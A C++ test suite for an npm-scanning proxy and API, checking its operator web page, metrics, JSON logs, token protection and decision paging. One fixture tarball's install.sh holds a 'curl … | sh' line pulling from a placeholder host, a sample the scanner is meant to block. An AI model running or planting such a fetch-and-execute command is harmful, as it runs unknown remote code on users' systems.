// The operator's view: the page at /ui/, /metrics and JSON log lines, on
// the API and on the proxy, all off unless asked for.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <map>
#include <set>
#include <thread>

#include "json/value.h"
#include "observe/decisions.h"
#include "support/http_util.h"
#include "support/redis_server.h"
#include "support/run.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::testing {
namespace {

// Returns nullptr when the key is absent; callers that expect the key to be present dereference
// the result directly.
const json::Value* member(const json::Value& v, const std::string& key) {
  for (const auto& m : v.members)
    if (m.key == key) return &m.value;
  return nullptr;
}

// promtool's verdict on a /metrics text: "" when it accepts it (or is not
// installed), else what it said.
std::string promtoolComplaint(const std::string& text) {
  // Without promtool, every text counts as accepted.
  if (std::system("command -v promtool >/dev/null 2>&1") != 0) return "";
  TempDir dir;
  const std::string in = dir.Write("metrics.txt", text);
  // promtool reads the metrics on stdin, and its output and errors both go to one file.
  const int rc = std::system(("promtool check metrics < " + in + " > " + (dir / "out") + " 2>&1").c_str());
  // Only a normal exit with status 0 counts as acceptance; being killed by a signal does not.
  if (WIFEXITED(rc) && WEXITSTATUS(rc) == 0) return "";
  return "promtool: " + ReadAll(dir / "out");
}

// The value of one sample line ("name{labels} value"); -1 when absent.
double sample(const std::string& text, const std::string& series) {
  // A series is matched only after a newline, so it cannot be on the first line. For
  // "\nquenlatch_store_up 1\n" strtod starts after the newline, the name and the space, and gives
  // 1; a sample whose value is -1 reads the same as an absent one.
  const size_t at = text.find("\n" + series + " ");
  if (at == std::string::npos) return -1;
  return std::strtod(text.c_str() + at + series.size() + 2, nullptr);
}

TEST(OperatorView, APIServesNothingNewByDefault) {
  TempDir t;
  RunOptions in;
  in.cwd = t.path();
  const int port = FreePort();
  Child c({"api", "start", "-port", std::to_string(port)}, in);
  ASSERT_TRUE(WaitForPort(port));
  // With neither -ui nor -metrics, every one of these paths gets the plain not-found body.
  for (const char* path : {"/ui/", "/ui/app.js", "/ui/api/decisions", "/metrics"}) {
    RawResponse r = Get(port, path);
    EXPECT_EQ(r.status, 404) << path;
    EXPECT_EQ(r.body, "404 page not found\n") << path;
  }
  c.Signal(SIGINT);
  RunResult done = c.Wait();
  // The text lines stay as they were.
  EXPECT_NE(done.err.find(" api listening on 127.0.0.1:"), std::string::npos) << done.err;
  // Without -log-format json no line holds a brace.
  EXPECT_EQ(done.err.find('{'), std::string::npos) << done.err;
}

TEST(OperatorView, APIPageMetricsAndJSONLogs) {
  TempDir t;
  RunOptions in;
  in.cwd = t.path();
  const int port = FreePort();
  Child c({"api", "start", "-port", std::to_string(port), "-ui", "-metrics", "-log-format", "json"}, in);
  ASSERT_TRUE(WaitForPort(port));

  RawResponse page = Get(port, "/ui/");
  EXPECT_EQ(page.status, 200);
  EXPECT_EQ(page.headers.Get("Content-Type"), "text/html; charset=utf-8");
  // rfind with position 0 is a starts-with test on the policy.
  EXPECT_EQ(page.headers.Get("Content-Security-Policy").rfind("default-src 'self';", 0), 0u);
  // Nothing inline that the policy would have to allow.
  EXPECT_EQ(page.body.find("<script>"), std::string::npos);
  EXPECT_EQ(page.body.find("<style"), std::string::npos);
  EXPECT_EQ(page.body.find(" style="), std::string::npos);
  // Nothing on the page names a scheme, so it loads only from its own origin.
  EXPECT_EQ(page.body.find("http"), std::string::npos);  // no outside assets
  EXPECT_EQ(Get(port, "/ui/app.js").headers.Get("Content-Type"), "text/javascript; charset=utf-8");
  // /ui without the trailing slash is redirected.
  EXPECT_EQ(Get(port, "/ui").status, 301);

  RawResponse status = Get(port, "/ui/api/status");
  EXPECT_EQ(status.status, 200);
  Result<json::Value> doc = json::Parse(status.body);
  ASSERT_TRUE(doc) << status.body;
  EXPECT_EQ(member(*doc, "store")->text, "file");
  EXPECT_EQ(member(*doc, "feed_age_seconds")->kind, json::Value::Kind::kNull);  // no list yet
  RawResponse none = Get(port, "/ui/api/decisions");
  // The exact body of an empty list: total 0, an empty anchor and no next page.
  EXPECT_EQ(none.body, "{\"decisions\":[],\"total\":0,\"anchor\":\"\",\"next\":null}\n");
  EXPECT_EQ(Get(port, "/ui/api/report/nope").status, 404);
  // An encoded "../" in a report id is a 404 like any unknown id.
  EXPECT_EQ(Get(port, "/ui/api/report/..%2Fx").status, 404);

  RawResponse before = Get(port, "/metrics");
  EXPECT_EQ(before.status, 200);
  EXPECT_EQ(promtoolComplaint(before.body), "");
  Get(port, "/report/nope");
  Get(port, "/report/nope");
  RawResponse after = Get(port, "/metrics");
  const std::string series = "quenlatch_api_requests_total{route=\"/report/{id}\",status=\"404\"}";
  // Both requests to /report/nope are counted under the route "/report/{id}", not under the raw
  // path.
  EXPECT_EQ(sample(after.body, series), 2) << after.body;
  // The two 200s are /ui/api/status and the first /ui/api/decisions; the report lookups were 404s.
  EXPECT_EQ(sample(after.body, "quenlatch_api_requests_total{route=\"/ui/api/\",status=\"200\"}"), 2);

  c.Signal(SIGINT);
  RunResult done = c.Wait();
  EXPECT_EQ(done.status, 0);
  // Every line one JSON object with the fixed keys first.
  size_t lines = 0;
  // A final newline ends the loop with start at the end of stderr, so no empty line is parsed; a
  // last line without a newline is taken up to the end.
  for (size_t start = 0; start < done.err.size();) {
    const size_t nl = done.err.find('\n', start);
    const std::string line = done.err.substr(start, nl - start);
    start = nl == std::string::npos ? done.err.size() : nl + 1;
    Result<json::Value> l = json::Parse(line);
    ASSERT_TRUE(l) << line;
    ASSERT_GE(l->members.size(), 3u) << line;
    EXPECT_EQ(l->members[0].key, "time");
    EXPECT_EQ(l->members[1].key, "level");
    EXPECT_EQ(l->members[2].key, "msg");
    ++lines;
  }
  EXPECT_GE(lines, 2u) << done.err;
  EXPECT_NE(done.err.find("\"msg\":\"api listening on 127.0.0.1:" + std::to_string(port) + "\""), std::string::npos)
      << done.err;
  // An unknown log format stops the server from starting.
  EXPECT_FALSE(RunQuenlatch({"api", "start", "-log-format", "xml"}).status == 0);
}

TEST(OperatorView, APITokenGuardsDataNotThePage) {
  TempDir t;
  const std::string tokenFile = t.Write("token", "s3cret\n");
  ::chmod(tokenFile.c_str(), 0600);
  RunOptions in;
  in.cwd = t.path();
  const int port = FreePort();
  Child c({"api", "start", "-port", std::to_string(port), "-ui", "-metrics", "-token-file", tokenFile}, in);
  ASSERT_TRUE(WaitForPort(port));
  EXPECT_EQ(Get(port, "/ui/").status, 200);
  EXPECT_EQ(Get(port, "/ui/app.js").status, 200);
  for (const char* path : {"/ui/api/decisions", "/ui/api/status", "/ui/api/allow", "/metrics"}) {
    EXPECT_EQ(Get(port, path).status, 401) << path;
    // The token file ends in a newline, yet "s3cret" alone is accepted, so the newline is not part
    // of the token.
    EXPECT_EQ(Get(port, path, "Authorization: Bearer s3cret\r\n").status, 200) << path;
  }
  c.Signal(SIGINT);
  c.Wait();
}

// The list is read a page at a time, newest first; decisions recorded
// between two pages neither repeat nor push any out of the next one.
TEST(OperatorView, DecisionPagesFollowOnAsTheListGrows) {
  TempDir t;
  const std::string list = t.Mkdir(".quenlatch") + "/decisions.jsonl";
  auto append = [&](int from, int to) {
    std::ofstream out(list, std::ios::app);
    // Times rise by one millisecond per line, and every tenth line is BLOCKED: 0, 10, …, 440 here,
    // then 450.
    for (int i = from; i < to; ++i)
      out << observe::EncodeDecision({.time = 1766000000000 + i,
                                      .package = "pkg-" + std::to_string(i),
                                      .version = "1.0.0",
                                      .verdict = i % 10 == 0 ? "BLOCKED" : "SAFE",
                                      .score = 0,
                                      .source = "scan",
                                      .reason = "",
                                      .reportID = "",
                                      .proxy = "h:1"})
          << "\n";
  };
  // 450 decisions are on file before the server starts.
  append(0, 450);
  RunOptions in;
  in.cwd = t.path();
  const int port = FreePort();
  Child c({"api", "start", "-port", std::to_string(port), "-ui"}, in);
  ASSERT_TRUE(WaitForPort(port));

  struct Page {
    std::vector<std::string> packages;
    std::string anchor;
    std::string next;  // "" when there is no more
    std::string total;
  };
  auto page = [&](const std::string& query) {
    Page p;
    RawResponse r = Get(port, "/ui/api/decisions" + query);
    Result<json::Value> doc = json::Parse(r.body);
    EXPECT_TRUE(doc) << r.body;
    if (!doc) return p;
    for (const auto& d : member(*doc, "decisions")->elements) p.packages.push_back(member(d, "package")->text);
    p.anchor = member(*doc, "anchor")->text;
    const json::Value* next = member(*doc, "next");
    p.next = next->kind == json::Value::Kind::kNull ? "" : next->text;
    p.total = member(*doc, "total")->text;
    return p;
  };
  // names(450, 20, 10) gives pkg-450, pkg-440, …, pkg-260.
  auto names = [](int newest, int count, int step = 1) {
    std::vector<std::string> out;
    for (int i = 0; i < count; ++i) out.push_back("pkg-" + std::to_string(newest - i * step));
    return out;
  };

  Page first = page("");
  // Pages default to 200 entries, newest first: pkg-449 down to pkg-250, with next at offset 200.
  EXPECT_EQ(first.packages, names(449, 200));
  EXPECT_EQ(first.next, "200");
  EXPECT_EQ(first.total, "450");
  ASSERT_FALSE(first.anchor.empty());
  append(450, 460);  // ten more arrive while the first page is read
  Page second = page("?anchor=" + first.anchor + "&from=" + first.next);
  // With the first page's anchor, the ten new lines do not shift the page: it still starts at
  // pkg-249, while total counts all 460.
  EXPECT_EQ(second.packages, names(249, 200));
  EXPECT_EQ(second.anchor, first.anchor);
  EXPECT_EQ(second.total, "460");
  Page last = page("?anchor=" + first.anchor + "&from=" + second.next);
  // The last 50, pkg-49 to pkg-0, leave no next page.
  EXPECT_EQ(last.packages, names(49, 50));
  EXPECT_EQ(last.next, "");
  // A fresh page with no anchor starts at the newest decision.
  EXPECT_EQ(page("").packages.front(), "pkg-459");

  // Filters apply before the page is cut; the next page goes on past the
  // last line looked at.
  Page blocked = page("?verdict=BLOCKED&limit=20");
  // With no anchor this reads the list as it is now, 460 lines, whose 46 BLOCKED entries run from
  // pkg-450 down to pkg-0.
  EXPECT_EQ(blocked.packages, names(450, 20, 10));
  Page blockedMore = page("?verdict=BLOCKED&limit=30&anchor=" + blocked.anchor + "&from=" + blocked.next);
  // 46 less the 20 already read leaves 26, pkg-250 down to pkg-0, fewer than the limit of 30, so
  // next is empty.
  EXPECT_EQ(blockedMore.packages, names(250, 26, 10));
  EXPECT_EQ(blockedMore.next, "");
  // An anchor the list no longer holds: nothing after it is left either.
  Page gone = page("?anchor=0123456789abcdef&from=0");
  EXPECT_TRUE(gone.packages.empty());
  EXPECT_EQ(gone.next, "");
  c.Signal(SIGINT);
  c.Wait();
}

// The whole line of the text that holds the needle; "" when none does.
std::string lineWith(const std::string& text, const std::string& needle) {
  // The first occurrence wins; a match on the first line starts at 0 and one on the last line runs
  // to the end of the text.
  const size_t at = text.find(needle);
  if (at == std::string::npos) return "";
  const size_t start = text.rfind('\n', at);
  const size_t from = start == std::string::npos ? 0 : start + 1;
  return text.substr(from, text.find('\n', at) - from);
}

std::string evilTarball() {
  // No package.json, only an install script that pipes a download to a shell.
  return Gzip(Tar({{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
}

std::string benignTarball() {
  return Gzip(Tar({{.name = "package/index.js", .data = "module.exports = 1;\n"}}));
}

// A registry of two tarballs, and the processes started against it.
class ProxyView : public ::testing::Test {
 protected:
  void SetUp() override {
    // Both tarballs are in place before the server starts, so the handler reads the map without a
    // lock.
    tarballs_["/evil/-/evil-1.0.0.tgz"] = evilTarball();
    tarballs_["/benign/-/benign-1.0.0.tgz"] = benignTarball();
    registry_ = std::make_unique<TestServer>([this](http::ResponseWriter& w, http::Request& r) {
      auto it = tarballs_.find(r.path);
      // Unlike the lockfile tests' registry, this one records nothing.
      if (it == tarballs_.end()) return http::WriteError(w, "not found", 404);
      w.Header().Set("Content-Type", "application/octet-stream");
      w.Write(it->second);
    });
  }

  int start(std::vector<std::string> args, const std::string& dir) {
    const int port = FreePort();
    args.insert(args.end(), {"-port", std::to_string(port)});
    // Only a proxy is pointed at the fixture registry.
    if (args[0] == "proxy") args.insert(args.end(), {"-upstream", upstream()});
    RunOptions in;
    // Children given the same dir run in one directory and share what they write there.
    in.cwd = work_.Mkdir(dir);
    children_.push_back(std::make_unique<Child>(args, in));
    // EXPECT rather than ASSERT, since this function returns a port.
    EXPECT_TRUE(WaitForPort(port));
    return port;
  }
  std::string upstream() const { return "http://127.0.0.1:" + std::to_string(registry_->port()); }

  std::vector<RunResult> stopAll() {
    std::vector<RunResult> out;
    // Every child is signalled before any is waited for, so they stop together; results come back
    // in start order.
    for (auto& c : children_) c->Signal(SIGINT);
    for (auto& c : children_) out.push_back(c->Wait());
    children_.clear();
    return out;
  }

  // The recent decisions a server shows, once it shows want of them
  // (they are written within a second or so).
  json::Value decisions(int port, size_t want, const std::string& query = "") {
    json::Value last;
    // Up to 100 tries 100 ms apart, about ten seconds; a short list is returned as it stands, so
    // callers check its size.
    for (int i = 0; i < 100; ++i) {
      RawResponse r = Get(port, "/ui/api/decisions" + query);
      if (Result<json::Value> doc = json::Parse(r.body); doc && member(*doc, "decisions")) {
        last = *member(*doc, "decisions");
        if (last.elements.size() >= want) break;
      }
      std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
    return last;
  }

  TempDir work_;
  std::map<std::string, std::string> tarballs_;
  std::unique_ptr<TestServer> registry_;
  std::vector<std::unique_ptr<Child>> children_;
};

std::string field(const json::Value& d, const std::string& key) {
  const json::Value* v = member(d, key);
  return v ? v->text : "";
}

TEST_F(ProxyView, DecisionsReachTheAPIInOrderAndMetricsCount) {
  // Proxy and API both run in "w", so the API reads the decisions the proxy writes there.
  const int proxy = start({"proxy", "start", "-ui", "-metrics"}, "w");
  const int api = start({"api", "start", "-ui"}, "w");

  RawResponse refused = Get(proxy, "/evil/-/evil-1.0.0.tgz");
  EXPECT_EQ(refused.status, 403);
  EXPECT_EQ(Get(proxy, "/benign/-/benign-1.0.0.tgz").status, 200);
  // The second request for evil is answered from the cache without a scan.
  EXPECT_EQ(Get(proxy, "/evil/-/evil-1.0.0.tgz").status, 403);  // from the cache

  json::Value list = decisions(api, 3);
  ASSERT_EQ(list.elements.size(), 3u);
  // Newest first.
  struct Want {
    const char* package;
    const char* verdict;
    const char* source;
  } want[] = {{"evil", "BLOCKED", "cache"}, {"benign", "SAFE", "scan"}, {"evil", "BLOCKED", "scan"}};
  for (size_t i = 0; i < 3; ++i) {
    const json::Value& d = list.elements[i];
    EXPECT_EQ(field(d, "package"), want[i].package) << i;
    EXPECT_EQ(field(d, "version"), "1.0.0") << i;
    EXPECT_EQ(field(d, "verdict"), want[i].verdict) << i;
    EXPECT_EQ(field(d, "source"), want[i].source) << i;
    EXPECT_NE(field(d, "proxy").find(":" + std::to_string(proxy)), std::string::npos) << i;
  }
  // The first refusal's body names the report of the oldest decision.
  EXPECT_NE(refused.body.find(field(list.elements[2], "report_id")), std::string::npos) << refused.body;
  EXPECT_NE(field(list.elements[2], "reason"), "");
  // Filters: by verdict, and by part of the name.
  EXPECT_EQ(decisions(api, 2, "?verdict=BLOCKED").elements.size(), 2u);
  // "nig" is part of "benign" and of no other name.
  EXPECT_EQ(decisions(api, 1, "?package=nig&limit=5").elements.size(), 1u);
  // The report with the place its rule fired.
  RawResponse report = Get(api, "/ui/api/report/" + field(list.elements[2], "report_id"));
  EXPECT_EQ(report.status, 200);
  EXPECT_NE(report.body.find("\"file\":\"install.sh\",\"line\":1"), std::string::npos) << report.body;
  // The proxy shows the same list of itself.
  EXPECT_EQ(decisions(proxy, 3).elements.size(), 3u);

  RawResponse metrics = Get(proxy, "/metrics");
  EXPECT_EQ(metrics.status, 200);
  EXPECT_EQ(promtoolComplaint(metrics.body), "");
  const std::string& m = metrics.body;
  EXPECT_EQ(sample(m, "quenlatch_interceptions_total{verdict=\"BLOCKED\",profile=\"standard\",source=\"scan\"}"), 1)
      << m;
  EXPECT_EQ(sample(m, "quenlatch_interceptions_total{verdict=\"BLOCKED\",profile=\"standard\",source=\"cache\"}"), 1);
  EXPECT_EQ(sample(m, "quenlatch_cache_lookups_total{result=\"hit\"}"), 1);
  // The two misses are the first requests for evil and benign; the second evil is the hit.
  EXPECT_EQ(sample(m, "quenlatch_cache_lookups_total{result=\"miss\"}"), 2);
  EXPECT_EQ(sample(m, "quenlatch_proxy_requests_total{route=\"tarball\",status=\"403\"}"), 2);
  // The total equals benign's tarball alone; the bytes of the refused evil tarball are not in it.
  EXPECT_EQ(sample(m, "quenlatch_tarball_bytes_total"), static_cast<double>(benignTarball().size()));
  // Two scans, one per package; the cached answer adds none.
  EXPECT_EQ(sample(m, "quenlatch_scan_seconds_count"), 2);
  EXPECT_EQ(sample(m, "quenlatch_store_up"), 1);
  EXPECT_EQ(sample(m, "quenlatch_feed_age_seconds"), -1);
  // Asked of the registry, as npm asks, the names are packages' like any.
  RawResponse registryAsked = RawExchange(proxy, "GET " + upstream() + "/metrics HTTP/1.1\r\nHost: 127.0.0.1:" +
                                                     std::to_string(registry_->port()) +
                                                     "\r\nConnection: close\r\n\r\n");
  EXPECT_EQ(registryAsked.body, "not found\n");
  stopAll();
}

TEST_F(ProxyView, OffByDefaultAndTextLinesUnchanged) {
  const int proxy = start({"proxy", "start"}, "w");
  // With the view off, these paths get the same not-found body as an unknown package.
  for (const char* path : {"/ui/", "/metrics", "/ui/api/decisions"}) EXPECT_EQ(Get(proxy, path).body, "not found\n");
  EXPECT_EQ(Get(proxy, "/evil/-/evil-1.0.0.tgz").status, 403);
  std::vector<RunResult> out = stopAll();
  EXPECT_NE(out[0].err.find(" [evil] BLOCKED risk=100 files=2\n"), std::string::npos) << out[0].err;
  // With -ui off, no decisions file is written.
  EXPECT_FALSE(std::filesystem::exists(work_ / "w/.quenlatch/decisions.jsonl"));
}

TEST_F(ProxyView, JSONLogLinesCarryTheInterception) {
  const int proxy = start({"proxy", "start", "-log-format", "json"}, "w");
  RawResponse refused = Get(proxy, "/evil/-/evil-1.0.0.tgz");
  EXPECT_EQ(refused.status, 403);
  std::vector<RunResult> out = stopAll();
  const std::string line = lineWith(out[0].err, "\"package\":\"evil\"");
  Result<json::Value> doc = json::Parse(line);
  ASSERT_TRUE(doc) << line;
  EXPECT_EQ(field(*doc, "msg"), "[evil] BLOCKED risk=100 files=2");
  EXPECT_EQ(field(*doc, "decision"), "BLOCKED");
  // risk and files are read as text, as they stand in the line.
  EXPECT_EQ(member(*doc, "risk")->text, "100");
  EXPECT_EQ(member(*doc, "files")->text, "2");
  EXPECT_NE(refused.body.find(field(*doc, "report_id")), std::string::npos);
  EXPECT_FALSE(field(*doc, "report_id").empty());
  EXPECT_FALSE(field(*doc, "request_id").empty());
  // A page and metrics beyond loopback need a token.
  RunResult open = RunQuenlatch({"proxy", "start", "-ui", "-listen", "0.0.0.0", "-port", "0"});
  EXPECT_EQ(open.status, 1);
  EXPECT_NE(open.err.find("-token-file"), std::string::npos) << open.err;
}

// The proxy's own page and metrics behind -token-file, as the API's: the
// page's files open, its data and the metrics not without the token.
TEST_F(ProxyView, TokenGuardsTheProxysDataNotItsPage) {
  const std::string tokenFile = work_.Write("token", "s3cret\n");
  ::chmod(tokenFile.c_str(), 0600);
  const int proxy = start({"proxy", "start", "-ui", "-metrics", "-token-file", tokenFile}, "w");
  EXPECT_EQ(Get(proxy, "/ui/").status, 200);
  EXPECT_EQ(Get(proxy, "/ui/app.js").status, 200);
  for (const char* path : {"/ui/api/decisions", "/ui/api/status", "/ui/api/allow", "/metrics"}) {
    EXPECT_EQ(Get(proxy, path).status, 401) << path;
    // A wrong token is refused just like a missing one.
    EXPECT_EQ(Get(proxy, path, "Authorization: Bearer wrong\r\n").status, 401) << path;
    EXPECT_EQ(Get(proxy, path, "Authorization: Bearer s3cret\r\n").status, 200) << path;
  }
  // Downloads need no token.
  EXPECT_EQ(Get(proxy, "/benign/-/benign-1.0.0.tgz").status, 200);
  stopAll();
}

// "ui", "metrics" and "log_format" in the configuration file switch the
// same things on, and the file's other keys still count.
TEST_F(ProxyView, ConfigurationKeysSwitchTheViewOn) {
  work_.Write("w/.quenlatch/config.json", R"({"ui": true, "metrics": true, "log_format": "json", "threshold": 1000})");
  const int proxy = start({"proxy", "start"}, "w");
  // A threshold of 1000 lets evil's risk of 100 through.
  EXPECT_EQ(Get(proxy, "/evil/-/evil-1.0.0.tgz").status, 200);  // the threshold of 1000 holds
  EXPECT_EQ(Get(proxy, "/ui/").status, 200);
  EXPECT_EQ(Get(proxy, "/metrics").status, 200);
  json::Value list = decisions(proxy, 1);
  ASSERT_EQ(list.elements.size(), 1u);
  EXPECT_EQ(field(list.elements[0], "package"), "evil");
  std::vector<RunResult> out = stopAll();
  const std::string line = lineWith(out[0].err, "\"package\":\"evil\"");
  EXPECT_TRUE(json::Parse(line)) << out[0].err;

  // Values of the wrong kind are refused, not taken for off.
  struct Bad {
    const char* config;
    const char* says;
  } bad[] = {{R"({"ui": "yes"})", "ui"}, {R"({"log_format": "xml"})", "xml"}};
  for (const Bad& b : bad) {
    work_.Write("bad/.quenlatch/config.json", b.config);
    RunOptions in;
    in.cwd = work_ / "bad";
    // Bounds the run should the proxy start and keep serving instead of failing.
    in.timeoutSeconds = 10;
    RunResult r = RunQuenlatch({"proxy", "start", "-port", "0", "-upstream", upstream()}, in);
    EXPECT_EQ(r.status, 1) << b.config;
    EXPECT_NE(r.err.find(b.says), std::string::npos) << r.err;
  }
}

TEST_F(ProxyView, AFleetOnRedisSharesOneList) {
  if (!RedisServer::Available()) GTEST_SKIP() << "redis-server is not installed";
  RedisServer redis;
  ASSERT_TRUE(redis.running());
  // All three processes share this store URL and its two-second timeout.
  const std::string store = redis.url() + "?timeout=2s";
  // Separate directories, so the list reaches the API only through Redis.
  const int a = start({"proxy", "start", "-ui", "-store", store}, "a");
  const int b = start({"proxy", "start", "-ui", "-store", store}, "b");
  const int api = start({"api", "start", "-ui", "-store", store}, "api");
  EXPECT_EQ(Get(a, "/evil/-/evil-1.0.0.tgz").status, 403);
  EXPECT_EQ(Get(b, "/benign/-/benign-1.0.0.tgz").status, 200);
  json::Value list = decisions(api, 2);
  ASSERT_EQ(list.elements.size(), 2u);
  std::set<std::string> proxies;
  // Keeps the port after the last colon of each decision's proxy field.
  for (const auto& d : list.elements) proxies.insert(field(d, "proxy").substr(field(d, "proxy").rfind(':') + 1));
  EXPECT_EQ(proxies, (std::set<std::string>{std::to_string(a), std::to_string(b)}));
  // The report A saved opens from the API.
  for (const auto& d : list.elements) {
    if (field(d, "package") == "evil") {
      // The report evil's decision refers to opens from the API as well.
      EXPECT_EQ(Get(api, "/ui/api/report/" + field(d, "report_id")).status, 200);
    }
  }
  stopAll();
}

}  // namespace
}  // namespace quenlatch::testing
